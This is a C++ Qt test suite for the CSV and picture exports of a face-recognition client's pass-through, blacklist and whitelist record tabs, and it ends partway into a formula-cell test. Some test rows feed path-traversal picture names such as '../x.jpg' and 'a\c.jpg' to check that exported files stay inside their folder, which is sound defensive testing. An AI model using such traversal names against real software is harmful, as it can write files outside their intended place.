// The CSV exports of the pass-through, blacklist and whitelist tabs over the stand-in:
// columns, the picture folder and its names, quoting and formula cells, the failures
// (pictures that cannot be written included), and the tab's paging after an export.
#include <QCheckBox>
#include <QDateTimeEdit>
#include <QDir>
#include <QDirIterator>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QTemporaryDir>
#include <QtTest>
#include <climits>
#include <memory>

#include "face_lib_form.h"
#include "face_record_black.h"
#include "face_record_passing.h"
#include "face_record_white.h"
#include "fault_injection.h"
#include "file_chooser.h"
#include "my_messag_box.h"
#include "notices.h"
#include "svc_common_util.h"
#include "test_main.h"
#include "test_site.h"
#include "txt_err_code.h"
#include "ui_face_record_black.h"
#include "ui_face_record_passing.h"
#include "ui_face_record_white.h"
#include "zone_scope.h"

namespace tst_face_exports {

namespace {

// 2031-03-15 12:00:00 UTC: no seeded record lies on that day.
const int kNow = 1931342400;
// The long long literal keeps the shift in 64 bits; shifting a 32-bit int by 32 would be
// undefined. The id comes to 4294967307.
const long long kFaceChn1 = (1LL << 32) | 11;

// Passed through the test data as int and cast back with Kind(kind), which spares registering the
// enum as a metatype.
enum Kind { Passing, Black, White };

const QByteArray kPassingHeader("Alarm Time,Alarm Source,Snapshot Image,Face Image");
// The picture columns come last, and the tests address them by index: snapshot 9, face 10 and
// library photo 11 here, against snapshot 2 and face 3 in the two short headers. A new column has
// to be carried into those indexes.
const QByteArray kBlackHeader("Alarm Time,Alarm Source,Name,Gender,Date of Birth,ID No.,Country,Province,City,"
                              "Snapshot Image,Face Image,Library Photo");
const QByteArray kWhiteHeader("Alarm Time,Alarm Source,Snapshot Image,Face Image");

QString MessageText()
{
    // The box is a single shared instance whose label keeps its text between exports, which is why
    // Export() empties it first. An empty result afterwards means that no message was shown.
    return MyMessagBox::GetInstance()->findChild<QLabel*>(QStringLiteral("Poplabel"))->text();
}

QByteArray ReadFile(const QString& path)
{
    QFile file(path);
    // A file that cannot be opened reads as empty, just like an empty one. Tests that compare
    // picture bytes therefore check first that the expected bytes are not empty.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Every file below the folder, relative to it, sorted.
QStringList FilesBelow(const QString& folder)
{
    QStringList files;
    // Hidden and System make leftover temporary files and dangling symlinks show up. Without
    // FollowSymlinks the iterator does not descend into a linked folder, so a link to a folder
    // adds nothing to the list.
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext())
        files << QDir(folder).relativeFilePath(it.next());
    // The iterator gives no fixed order, so the callers sort their expected lists in the same way.
    files.sort();
    return files;
}

// A standard CSV reader: quoted fields may hold commas, doubled quotes and line breaks.
QList<QStringList> ReadCsv(const QString& text)
{
    // A row is stored only when its line break is reached, so text after the last break is
    // dropped: "a,b\nc" gives one row. The row counts in the tests thus also show that the last
    // record was ended properly.
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (int i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            // A doubled quote inside a quoted field stands for one quote, and the extra step of i
            // skips its twin. The input "a""b", outer quotes included, is read as a"b. The
            // look-ahead is bounded, so a quote at the very end of the text just closes the field.
            if (c == QLatin1Char('"') && i + 1 < text.size() && text.at(i + 1) == QLatin1Char('"')) {
                field += c;
                ++i;
            } else if (c == QLatin1Char('"')) {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == QLatin1Char('"')) {
            quoted = true;
        } else if (c == QLatin1Char(',')) {
            row << field;
            field.clear();
        } else if (c == QLatin1Char('\n')) {
            // Only a line feed ends a row. A carriage return would stay in the last field and make
            // the comparison with the expected cells fail.
            row << field;
            rows << row;
            row.clear();
            field.clear();
        } else {
            field += c;
        }
    }
    return rows;
}

QString TimeText(int secs)
{
    // The text depends on the current time zone, which init() pins to UTC.
    return QString::fromStdString(CCommonUtil::GetLocalTimeString(secs));
}

tagFaceRecordType RecordType(Kind kind)
{
    // Blacklist and whitelist records share one record type; what separates them is the 909 or 911
    // item in the tab's query.
    return kind == Passing ? FACE_RECORD_PASSING : FACE_RECORD_ALARM;
}

} // namespace

// A test injects records, opens a tab with MakeTab(), runs Export() and compares the CSV and the
// files on disk with what Fetch() returns for the same filter. init() gives each test, and each
// data row, a new site, a frozen clock and an empty folder, so the folder can be compared as a
// whole.
class TstFaceExports : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void passingExport();
    void passingWithoutSnapshot();
    void nothingMatchesCountsCurrentFilter_data();
    void nothingMatchesCountsCurrentFilter();
    void alarmExports_data();
    void alarmExports();
    void nameTakenOnDisk_data();
    void nameTakenOnDisk();
    void twoExportsIntoOneFolder_data();
    void twoExportsIntoOneFolder();
    void pictureNames_data();
    void pictureNames();
    void quotedFields_data();
    void quotedFields();
    void formulaCells_data();
    void formulaCells();
    void picturesNotWritten_data();
    void picturesNotWritten();
    void unopenableCsv();
    void failedPosition();
    void writeFailureKeepsOldFile();
    void pagingAfterExport_data();
    void pagingAfterExport();
    void refusedCountAndCancel_data();
    void refusedCountAndCancel();

private:
    void MakeTab(Kind kind);
    // count records of the tab's kind now, on kFaceChn1; their ids.
    QList<long long> Inject(Kind kind, int count);
    // Runs the export to path and waits for its end.
    void Export(const QString& path);
    // The records of the tab's current filter as the library hands them to the export.
    std::list<CFaceAlarmLogInfo> Fetch();
    // Derived from m_chosen, so it is right only while m_chosen lies in the folder of the CSV
    // being checked. It ends in a slash, and picture names are appended directly.
    QString ImageFolder() const { return QFileInfo(m_chosen).absolutePath() + QStringLiteral("/Image/"); }

    std::unique_ptr<ZoneScope> m_zone;
    std::unique_ptr<TestSite> m_site;
    std::unique_ptr<Notices> m_notices;
    // Held as the common base so that one Export() serves all three tabs. The concrete class is
    // known only through m_kind, so the two have to be set together, as MakeTab() does.
    std::unique_ptr<WaitTaskWidget> m_tab;
    std::unique_ptr<QTemporaryDir> m_dir;
    Kind m_kind = Passing;
    // The path the save dialog hook answers with; an empty one stands for a cancelled dialog.
    QString m_chosen;
    // Caption, proposed name and filter of the last save dialog, in that order.
    QStringList m_asked;
};

void TstFaceExports::init()
{
    m_zone.reset(new ZoneScope("UTC"));
    m_site.reset(new TestSite);
    QVERIFY(m_site->IsValid());
    // The clock is set and stopped before anything is injected, so the records carry exactly kNow
    // and their time cells can be compared literally.
    SimControl::SetNow(kNow);
    SimControl::Freeze(true);
    QCOMPARE(m_site->Login(), 0);
    m_notices.reset(new Notices);
    m_dir.reset(new QTemporaryDir);
    m_chosen = m_dir->filePath(QStringLiteral("records.csv"));
    m_asked.clear();
    // The hook reads m_chosen when the dialog is asked for, not now, so a test changes the path
    // simply by assigning the member.
    FileChooser::SetSaveHook([this](QWidget*, const QString& caption, const QString& proposed, const QString& filter) {
        m_asked = QStringList{caption, proposed, filter};
        return m_chosen;
    });
    MyMessagBox::ClearTestAnswers();
}

void TstFaceExports::cleanup()
{
    // The tab goes first, while the site whose service it queries still exists. The hook captured
    // this test object, so it is removed as well rather than left in static state. The time zone
    // is restored last.
    m_tab.reset();
    FileChooser::SetSaveHook(nullptr);
    MyMessagBox::ClearTestAnswers();
    m_notices.reset();
    SimControl::ClearForced();
    m_dir.reset();
    m_site.reset();
    m_zone.reset();
}

void TstFaceExports::MakeTab(Kind kind)
{
    m_kind = kind;
    if (kind == Passing) {
        auto* tab = new FaceRecordPassing;
        // ResetData() comes before any filter is touched, so a test's own settings are made on top
        // of the defaults.
        tab->ResetData();
        m_tab.reset(tab);
    } else if (kind == Black) {
        auto* tab = new FaceRecordBlack;
        tab->ResetData();
        // Ticked so that the alarm queries carry the time range. The pass-through tab is given no
        // such tick, yet its query carries the range too, as the expected items of
        // nothingMatchesCountsCurrentFilter show.
        tab->Form()->oTimeChk->setChecked(true);
        m_tab.reset(tab);
    } else {
        auto* tab = new FaceRecordWhite;
        tab->ResetData();
        tab->Form()->oTimeChk->setChecked(true);
        m_tab.reset(tab);
    }
    m_tab->resize(1500, 800);
    m_tab->show();
}

QList<long long> TstFaceExports::Inject(Kind kind, int count)
{
    // The ids are in order of injection, oldest first, while the library hands out the newest
    // first. For two records, ids[0] is therefore found in row 2 of the CSV and ids[1] in row 1.
    QList<long long> ids;
    for (int i = 0; i < count; ++i)
        ids << (kind == Passing ? SimControl::InjectFaceCapture(kFaceChn1)
                                : SimControl::InjectFaceAlarm(kFaceChn1, kind == Black ? FACE_LIB_BLACK : FACE_LIB_WHITE));
    return ids;
}

void TstFaceExports::Export(const QString& path)
{
    m_chosen = path;
    // Emptied so that a text found later can only come from this export.
    MyMessagBox::GetInstance()->findChild<QLabel*>(QStringLiteral("Poplabel"))->clear();
    // The answer has to be waiting before the click, since the closing message may open while the
    // export runs and there is no user to dismiss it.
    MyMessagBox::QueueTestAnswer(1);
    // Called by name because the base class pointer does not tell which tab it is; each of the
    // three has a slot of this name.
    QVERIFY(QMetaObject::invokeMethod(m_tab.get(), "on_exportBtn_clicked"));
    // The export goes on as a task after the slot returns. The macro keeps the event loop running
    // while it waits, so the task can report back.
    QTRY_VERIFY_WITH_TIMEOUT(!m_tab->IsTaskRunning(), kServiceWaitMs);
}

std::list<CFaceAlarmLogInfo> TstFaceExports::Fetch()
{
    CAlarmQueryCond cond;
    // The casts are unchecked and rely on m_kind naming the class MakeTab() created last. The
    // condition is built from the form as it stands now, so changing a filter between Export() and
    // Fetch() would compare different records.
    if (m_kind == Passing)
        static_cast<FaceRecordPassing*>(m_tab.get())->BuildQueryCond(cond);
    else if (m_kind == Black)
        static_cast<FaceRecordBlack*>(m_tab.get())->BuildQueryCond(cond);
    else
        static_cast<FaceRecordWhite*>(m_tab.get())->BuildQueryCond(cond);
    CServiceManager* svc = CServiceManager::GetInstance();
    int count = 0;
    std::list<CFaceAlarmLogInfo> records;
    if (svc->FaceAlarmQueryElement(cond, RecordType(m_kind), count) != 0)
        return records;
    // One by one, as the export fetches them.
    for (int position = 0; position < count; ++position) {
        // A position that fails is skipped, so the list can be shorter than the count. The tests
        // check its size before they rely on it.
        std::list<CFaceAlarmLogInfo> one;
        if (svc->FaceAlarmGetElement(position, 1, RecordType(m_kind), one) == 0)
            records.splice(records.end(), one);
    }
    return records;
}

void TstFaceExports::passingExport()
{
    // Fetched one by one, pass-through records come with their scene.
    QCOMPARE(Inject(Passing, 3).size(), 3);
    MakeTab(Passing);
    // Cleared after the tab is built, so that only calls made by the export are counted.
    SimControl::ClearCalls();
    Export(m_chosen);
    QCOMPARE(m_asked, (QStringList{"Export Pass-Thru Records", "Pass-Thru Records", "Pass-Thru Records(*.csv)"}));
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    QCOMPARE(m_notices->types.size(), 0);
    // Has to be checked before Fetch(), which makes the same calls itself and would raise the
    // number to six.
    QCOMPARE(SimControl::CallsOf("FaceAlarmGetElement").size(), size_t(3));
    // The arguments are position, number of records and record type: the last of three records is
    // position 2, read alone, with type 0 for pass-through.
    QCOMPARE(SimControl::CallsOf("FaceAlarmGetElement").back().args, std::string("2,1,0"));

    const std::list<CFaceAlarmLogInfo> records = Fetch();
    QCOMPARE(records.size(), size_t(3));
    const QString image = ImageFolder();
    // The whole file is built as bytes, so the order of the rows, the line ends and the absence of
    // quotes are checked as well, which ReadCsv() would partly hide.
    QByteArray expected = kPassingHeader + '\n';
    QStringList files{"records.csv"};
    for (const CFaceAlarmLogInfo& r : records) {
        // Without this check a missing file would pass below, because ReadFile() returns empty
        // bytes for it.
        QVERIFY(!r.baBigPic.isEmpty() && !r.baFacePic.isEmpty());
        const QString scene = QString::fromLocal8Bit(r.strBigPicName.c_str());
        const QString face = QString::fromLocal8Bit(r.strFacePicName.c_str());
        expected += (TimeText(r.nTime) + "," + QString::fromStdString(r.strAlarmSrc) + "," + image + scene + ","
                        + image + face + "\n")
                        .toLocal8Bit();
        // The bytes the record carries, unchanged.
        QCOMPARE(ReadFile(image + scene), r.baBigPic);
        QCOMPARE(ReadFile(image + face), r.baFacePic);
        files << "Image/" + scene << "Image/" + face;
    }
    files.sort();
    QCOMPARE(ReadFile(m_chosen), expected);
    // The list is complete, so a stray file anywhere below the folder fails the test too.
    QCOMPARE(FilesBelow(m_dir->path()), files);
}

void TstFaceExports::passingWithoutSnapshot()
{
    // A library that hands pass-through records out without their scene.
    SimControl::SetFaceBigPicInQuery(false);
    QCOMPARE(Inject(Passing, 1).size(), 1);
    MakeTab(Passing);
    Export(m_chosen);
    const std::list<CFaceAlarmLogInfo> records = Fetch();
    QCOMPARE(records.size(), size_t(1));
    const CFaceAlarmLogInfo& r = records.front();
    // Confirms that the switch took effect; otherwise the empty cell expected below would prove
    // nothing.
    QVERIFY(r.baBigPic.isNull());
    const QString face = QString::fromLocal8Bit(r.strFacePicName.c_str());
    // The two commas in a row are the empty snapshot cell. The column stays, so the face path is
    // still the fourth field.
    QCOMPARE(ReadFile(m_chosen), kPassingHeader + '\n'
            + (TimeText(r.nTime) + "," + QString::fromStdString(r.strAlarmSrc) + ",," + ImageFolder() + face + "\n")
                  .toLocal8Bit());
    QCOMPARE(FilesBelow(m_dir->path()), (QStringList{"Image/" + face, "records.csv"}));
}

void TstFaceExports::nothingMatchesCountsCurrentFilter_data()
{
    QTest::addColumn<int>("kind");
    QTest::addColumn<QByteArray>("header");
    QTest::addColumn<QStringList>("asked");
    QTest::addColumn<QString>("items");
    // The middle entry, the proposed file name, is the only one that differs between the alarm
    // tabs; each row below fills it in.
    const QStringList alarm{"Export Alarm Records", "", "Alarm Records(*.csv)"};
    // Start an hour after the end: no check, the library's count decides.
    const QString times = "1,3,1931346000;1,4,1931342400;";
    // The expected query is written as the record type, then items of field, operator and value,
    // each ended by a semicolon. So "1,3,1931346000" is the start, kNow plus 3600,
    // "1,4,1931342400" the end at kNow, and "3,5,Gate 9" the source typed into the form. The alarm
    // tabs add "2,0,909" or "2,0,911".
    QTest::newRow("passing") << int(Passing) << kPassingHeader
                             << QStringList{"Export Pass-Thru Records", "Pass-Thru Records", "Pass-Thru Records(*.csv)"}
                             << "0;1,0;" + times + "3,5,Gate 9;1,7,";
    QStringList black = alarm;
    black[1] = "Alarm Records(Blacklist)";
    QTest::newRow("blacklist") << int(Black) << kBlackHeader << black << "1;1,0;" + times + "3,5,Gate 9;2,0,909;1,7,";
    QStringList white = alarm;
    white[1] = "Alarm Records(Whitelist)";
    QTest::newRow("whitelist") << int(White) << kWhiteHeader << white << "1;1,0;" + times + "3,5,Gate 9;2,0,911;1,7,";
}

void TstFaceExports::nothingMatchesCountsCurrentFilter()
{
    QFETCH(int, kind);
    QFETCH(QByteArray, header);
    QFETCH(QStringList, asked);
    QFETCH(QString, items);
    // Records do exist, so an empty export can only be the work of the filter.
    Inject(Kind(kind), 2);
    MakeTab(Kind(kind));
    QDateTimeEdit* start = m_tab->findChild<QDateTimeEdit*>(QStringLiteral("oStartTimeEdit"));
    QDateTimeEdit* end = m_tab->findChild<QDateTimeEdit*>(QStringLiteral("oEndTimeEdit"));
    end->setDateTime(QDateTime::fromSecsSinceEpoch(kNow));
    start->setDateTime(QDateTime::fromSecsSinceEpoch(kNow + 3600));
    // The alarm tabs use the source text only with its box ticked; the pass-through tab is filled
    // in without one.
    if (kind != Passing)
        m_tab->findChild<QCheckBox*>(QStringLiteral("oAlarmSrcChk"))->setChecked(true);
    // Search is not pressed after this, so the export has to take its condition from the form as
    // it now stands.
    m_tab->findChild<QLineEdit*>(QStringLiteral("oAlarmSrcEdit"))->setText(QStringLiteral("Gate 9"));
    SimControl::ClearCalls();
    Export(m_chosen);
    QCOMPARE(m_asked, asked);
    QCOMPARE(m_notices->types.size(), 0);
    QCOMPARE(SimControl::CallsOf("FaceAlarmQueryElement").size(), size_t(1));
    QCOMPARE(QString::fromStdString(SimControl::CallsOf("FaceAlarmQueryElement").front().args), items);
    // With a count of zero no record is fetched, yet the header, the picture folder and the
    // closing message are still produced.
    QCOMPARE(SimControl::CallsOf("FaceAlarmGetElement").size(), size_t(0));
    QCOMPARE(ReadFile(m_chosen), header + '\n');
    QVERIFY(QFileInfo(m_dir->filePath(QStringLiteral("Image"))).isDir());
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
}

void TstFaceExports::alarmExports_data()
{
    QTest::addColumn<int>("kind");
    QTest::newRow("blacklist") << int(Black);
    QTest::newRow("whitelist") << int(White);
}

void TstFaceExports::alarmExports()
{
    QFETCH(int, kind);
    const QList<long long> ids = Inject(Kind(kind), 3);
    // A snapshot with bytes but no name: an empty cell, no file; the other cells fill.
    for (int i = 0; i < 3; ++i) {
        const std::string n = std::to_string(i);
        // The record with i equal to 1 loses its snapshot name but keeps the bytes. A library
        // photo name is given only to the blacklist, the one kind that has such a column.
        QVERIFY(SimControl::SetFacePicNames(ids[i], i == 1 ? "" : "scene_" + n + ".jpg", "face_" + n + ".jpg",
            kind == Black ? "lib_" + n + ".jpg" : ""));
    }
    MakeTab(Kind(kind));
    Export(m_chosen);
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    const std::list<CFaceAlarmLogInfo> records = Fetch();
    QCOMPARE(records.size(), size_t(3));
    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(rows.size(), 4);
    QCOMPARE(rows[0].join(QLatin1Char(',')).toLocal8Bit(), kind == Black ? kBlackHeader : kWhiteHeader);
    const QString image = ImageFolder();
    QStringList files{"records.csv"};
    // Row 0 is the header. From there the rows and the fetched records run in the same order, so
    // one counter is enough.
    int row = 1;
    for (const CFaceAlarmLogInfo& r : records) {
        const CFaceInfo& m = r.stFaceInfo;
        QStringList expected{TimeText(r.nTime), QString::fromStdString(r.strAlarmSrc)};
        if (kind == Black)
            expected << QString::fromStdString(m.strName) << FaceLibForm::GetGenderText(m.nGender != 0)
                     << QString::fromStdString(m.strBirth) << QString::fromStdString(m.strIdNo)
                     << QString::fromStdString(m.strCountry) << QString::fromStdString(m.strProvince)
                     << QString::fromStdString(m.strCity);
        // Name and bytes are paired in the order of the CSV columns, because the loop below
        // appends the cells as it goes.
        QList<std::pair<std::string, QByteArray>> pictures{{r.strBigPicName, r.baBigPic}, {r.strFacePicName, r.baFacePic}};
        if (kind == Black)
            pictures.append({m.strPicName, m.baPic});
        for (const auto& picture : pictures) {
            QVERIFY(!picture.second.isEmpty());
            const QString name = QString::fromLocal8Bit(picture.first.c_str());
            expected << (name.isEmpty() ? QString() : image + name);
            if (!name.isEmpty()) {
                QCOMPARE(ReadFile(image + name), picture.second);
                files << "Image/" + name;
            }
        }
        QCOMPARE(rows[row++], expected);
    }
    // The nameless record is the middle one of three, so it lands in row 2 whichever end the
    // library starts from. The face cell beside it must still be filled.
    QVERIFY(rows[2].at(kind == Black ? 9 : 2).isEmpty());
    QVERIFY(!rows[2].at(kind == Black ? 10 : 3).isEmpty());
    files.sort();
    // Three and two files per record, one less for the nameless snapshot.
    QCOMPARE(files.size(), 1 + (kind == Black ? 8 : 5));
    QCOMPARE(FilesBelow(m_dir->path()), files);
}

void TstFaceExports::nameTakenOnDisk_data()
{
    QTest::addColumn<int>("kind");
    QTest::newRow("pass-through") << int(Passing);
    QTest::newRow("blacklist") << int(Black);
    QTest::newRow("whitelist") << int(White);
}

// A name something else holds in the folder, a file or a folder, is left as it is: the
// picture takes the next free number.
void TstFaceExports::nameTakenOnDisk()
{
    QFETCH(int, kind);
    const QList<long long> ids = Inject(Kind(kind), 1);
    QVERIFY(SimControl::SetFacePicNames(ids[0], "scene.jpg", "blocked.jpg", "photo.jpg"));
    // mkpath() makes a folder out of the whole path, so "blocked.jpg" is a folder here and Image
    // exists before the export starts.
    QVERIFY(QDir().mkpath(m_dir->filePath(QStringLiteral("Image/blocked.jpg"))));
    // Together with the file scene.jpg this takes the first two candidates, so the snapshot has to
    // move on to scene_3.jpg. The face picture finds only blocked.jpg taken and becomes
    // blocked_2.jpg.
    QVERIFY(QDir().mkpath(m_dir->filePath(QStringLiteral("Image/scene_2.jpg"))));
    const QString older = m_dir->filePath(QStringLiteral("Image/scene.jpg"));
    {
        // The inner block closes the file, so its bytes are on disk before the export looks at the
        // folder.
        QFile file(older);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("an older picture");
    }
    MakeTab(Kind(kind));
    const std::list<CFaceAlarmLogInfo> records = Fetch();
    QCOMPARE(records.size(), size_t(1));
    Export(m_chosen);
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(rows.size(), 2);
    // Column of the face picture; the snapshot is always the column just before it.
    const int face = kind == Black ? 10 : 3;
    QCOMPARE(rows[1].at(face), m_dir->filePath(QStringLiteral("Image/blocked_2.jpg")));
    QCOMPARE(rows[1].at(face - 1), m_dir->filePath(QStringLiteral("Image/scene_3.jpg")));
    QCOMPARE(ReadFile(rows[1].at(face)), records.front().baFacePic);
    QCOMPARE(ReadFile(rows[1].at(face - 1)), records.front().baBigPic);
    QCOMPARE(ReadFile(older), QByteArray("an older picture"));
    QVERIFY(QFileInfo(m_dir->filePath(QStringLiteral("Image/blocked.jpg"))).isDir());
}

void TstFaceExports::twoExportsIntoOneFolder_data()
{
    QTest::addColumn<int>("first");
    QTest::addColumn<int>("second");
    QTest::addColumn<bool>("fullDisk");  // no room for the second export's pictures
    QTest::newRow("pass-through, then blacklist") << int(Passing) << int(Black) << false;
    QTest::newRow("whitelist, then pass-through") << int(White) << int(Passing) << false;
    QTest::newRow("pass-through twice") << int(Passing) << int(Passing) << false;
    QTest::newRow("blacklist, then pass-through with no room") << int(Black) << int(Passing) << true;
}

// Exports of any kinds into one folder share its "Image" folder and the service's picture
// names: each row names the file holding its own picture, and no export takes another's.
void TstFaceExports::twoExportsIntoOneFolder()
{
    QFETCH(int, first);
    QFETCH(int, second);
    QFETCH(bool, fullDisk);
    struct Written {
        QString csv;
        QList<QStringList> rows;
        QList<QByteArray> pictures; // the bytes of each picture cell, in row order
    };
    QList<Written> exports;
    int smallest = INT_MAX;
    for (int kind : {first, second}) {
        const QList<long long> ids = Inject(Kind(kind), 2);
        // Snapshot, face and library photo all get one name, so names collide within a record,
        // between records and between the two exports.
        for (long long id : ids)
            QVERIFY(SimControl::SetFacePicNames(id, "abs.jpg", "abs.jpg", "abs.jpg"));
        MakeTab(Kind(kind));
        const std::list<CFaceAlarmLogInfo> records = Fetch();
        // A lower bound, because the second tab can also find records injected for the first
        // export, as when pass-through is exported twice.
        QVERIFY(records.size() >= 2);
        Written w;
        w.csv = m_dir->filePath(QStringLiteral("export%1.csv").arg(exports.size() + 1));
        for (const CFaceAlarmLogInfo& r : records) {
            // Same order as the picture columns. Null bytes mean that the record carries no such
            // picture, so no cell is expected for it.
            for (const QByteArray& bytes : {r.baBigPic, r.baFacePic, r.stFaceInfo.baPic}) {
                if (!bytes.isNull()) {
                    w.pictures << bytes;
                    smallest = qMin(smallest, bytes.size());
                }
            }
        }
        // The limit is one byte below the smallest picture seen so far: if that is 5000 bytes,
        // there is room for 4999 and no picture fits. The check for more than 1200 leaves enough
        // for the small CSV itself. The limit ends with the block.
        if (fullDisk && !exports.isEmpty()) {
            QVERIFY(smallest > 1200);
            FullDisk full(smallest - 1);
            Export(w.csv);
        } else {
            Export(w.csv);
        }
        w.rows = ReadCsv(QString::fromLocal8Bit(ReadFile(w.csv)));
        QCOMPARE(w.rows.size(), int(records.size()) + 1);
        exports << w;
    }
    // Shared by both exports, so a path named twice is caught within one CSV as well as across the
    // two.
    QSet<QString> named;
    for (int e = 0; e < exports.size(); ++e) {
        const Written& w = exports[e];
        QList<QByteArray> found;
        for (int row = 1; row < w.rows.size(); ++row) {
            for (const QString& cell : w.rows[row]) {
                // Only picture cells begin with the folder's path; times, sources and names are
                // passed over.
                if (!cell.startsWith(ImageFolder()))
                    continue;
                QVERIFY2(!named.contains(cell), qPrintable(cell));
                named.insert(cell);
                // The files are read after both exports are done, so a picture of the first that
                // the second had overwritten would show up here.
                found << ReadFile(cell);
            }
        }
        // A picture that could not be written leaves its cell empty.
        if (fullDisk && e == 1)
            QCOMPARE(found, QList<QByteArray>());
        else
            QCOMPARE(found, w.pictures);
    }
    // As many files as names, so no export left a picture that its CSV does not mention.
    QCOMPARE(QDir(ImageFolder()).entryList(QDir::Files).size(), named.size());
}

void TstFaceExports::pictureNames_data()
{
    QTest::addColumn<int>("kind");
    QTest::addColumn<QString>("first");   // face picture names of the two records
    QTest::addColumn<QString>("second");
    // The files written for them, "" none; the newer record is written first.
    QTest::addColumn<QStringList>("cells");
    // Each case runs for two kinds, since the blacklist export has its own columns and a third
    // picture.
    for (int kind : {int(Passing), int(Black)}) {
        const char* k = kind == Passing ? "pass-through" : "blacklist";
        // Only the part after the last separator is kept, so "../x.jpg" becomes "x.jpg" inside the
        // picture folder.
        QTest::addRow("%s: up a folder", k) << kind << "../x.jpg" << "ok.jpg" << QStringList{"x.jpg", "ok.jpg"};
        // Both the slash and the backslash count as separators, on any platform.
        QTest::addRow("%s: into a folder", k) << kind << "a/b.jpg" << "a\\c.jpg" << QStringList{"b.jpg", "c.jpg"};
        // Neither ".." nor an empty name leaves anything to call a file, so the cell stays empty
        // and nothing is written.
        QTest::addRow("%s: dots and empty", k) << kind << ".." << "" << QStringList{"", ""};
        QTest::addRow("%s: only a folder", k) << kind << "sub/" << "." << QStringList{"", ""};
        // Each forbidden character becomes one underscore: the colon, the asterisk and the
        // question mark give "a_b__.jpg", and the five characters after the c, the tab included,
        // give "c_____.jpg".
        QTest::addRow("%s: forbidden characters", k)
            << kind << "a:b*?.jpg" << "c\"<>|\t.jpg" << QStringList{"a_b__.jpg", "c_____.jpg"};
        // The second record is the newer one, so it is written first and keeps the plain name; the
        // first then takes the number 2.
        QTest::addRow("%s: shared name", k) << kind << "same.jpg" << "same.jpg" << QStringList{"same_2.jpg", "same.jpg"};
        // Names that differ only in case count as the same, as they would on a file system that
        // ignores case. Each file still keeps the spelling of its own record.
        QTest::addRow("%s: shared name, other case", k)
            << kind << "Same.jpg" << "SAME.JPG" << QStringList{"Same_2.jpg", "SAME.JPG"};
    }
}

void TstFaceExports::pictureNames()
{
    QFETCH(int, kind);
    QFETCH(QString, first);
    QFETCH(QString, second);
    QFETCH(QStringList, cells);
    const QList<long long> ids = Inject(Kind(kind), 2);
    // Snapshot and library photo get names of their own, so the only clashes are those between the
    // face names under test.
    QVERIFY(SimControl::SetFacePicNames(ids[0], "s1.jpg", first.toLocal8Bit().toStdString(), "l1.jpg"));
    QVERIFY(SimControl::SetFacePicNames(ids[1], "s2.jpg", second.toLocal8Bit().toStdString(), "l2.jpg"));
    // The CSV in a folder of its own: nothing may land beside or above it.
    m_chosen = m_dir->filePath(QStringLiteral("out/records.csv"));
    QVERIFY(QDir().mkpath(m_dir->filePath(QStringLiteral("out"))));
    MakeTab(Kind(kind));
    Export(m_chosen);
    // A name that yields no file does not count as a failure: the export still ends with its
    // normal message.
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(rows.size(), 3);
    const int face = kind == Black ? 10 : 3;
    QStringList files{"out/records.csv", "out/Image/s1.jpg", "out/Image/s2.jpg"};
    if (kind == Black)
        files << "out/Image/l1.jpg" << "out/Image/l2.jpg";
    // The library hands out the newer record first.
    const QStringList shown{rows[2].at(face), rows[1].at(face)};
    QStringList expected;
    for (const QString& cell : cells) {
        expected << (cell.isEmpty() ? QString() : ImageFolder() + cell);
        if (!cell.isEmpty())
            files << "out/Image/" + cell;
    }
    QCOMPARE(shown, expected);
    files.sort();
    // The list starts at the outer folder, so a picture that escaped upwards from "out" would be
    // found.
    QCOMPARE(FilesBelow(m_dir->path()), files);
}

void TstFaceExports::quotedFields_data()
{
    QTest::addColumn<int>("kind");
    QTest::newRow("pass-through") << int(Passing);
    QTest::newRow("blacklist") << int(Black);
    QTest::newRow("whitelist") << int(White);
}

void TstFaceExports::quotedFields()
{
    QFETCH(int, kind);
    // The name holds a comma, quotes and a line break, the three things that force a field into
    // quotes.
    const QString source = QStringLiteral("Gate, \"North\"\nside");
    CDeviceBean camera;
    camera.strName = source.toStdString();
    // The camera is renamed before the injection, so that the new records carry this name.
    QCOMPARE(CServiceManager::GetInstance()->GroupSetCamera(kFaceChn1, camera), 0);
    const QString member = QStringLiteral("Li, Wei");
    if (kind == Black) {
        CFaceInfo info;
        // The injected blacklist alarms match member 1, so editing it here is what puts the new
        // name into the rows.
        info.lId = 1;
        info.strName = member.toStdString();
        QCOMPARE(CServiceManager::GetInstance()->FaceEditInfo(1, info), 0);
    }
    Inject(Kind(kind), 2);
    MakeTab(Kind(kind));
    Export(m_chosen);
    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(rows.size(), 3);
    // An unquoted comma would split a field and make its row longer than the header.
    for (const QStringList& row : rows)
        QCOMPARE(row.size(), rows[0].size());
    QCOMPARE(rows[1].at(1), source);
    QCOMPARE(rows[2].at(1), source);
    if (kind == Black)
        QCOMPARE(rows[1].at(2), member);
    // Plain fields stay unquoted.
    QVERIFY(!ReadFile(m_chosen).split('\n').at(0).contains('"'));
    // The source name contains a line break, so splitting the raw bytes cuts the record in the
    // middle of that field. Only its beginning is compared: the bare time, then the opening quote
    // and the doubled quotes around North.
    QVERIFY(ReadFile(m_chosen).split('\n').at(1).startsWith(TimeText(kNow).toLocal8Bit() + ",\"Gate, \"\"North\"\""));
}

void TstFaceExports::formulaCells_data()
{
    quotedFields_data();
}

// Names a spreadsheet would run as formulas come out as text; the times stay as they are.
void TstFaceExports::formulaCells()
{
    QFETCH(int, kind);
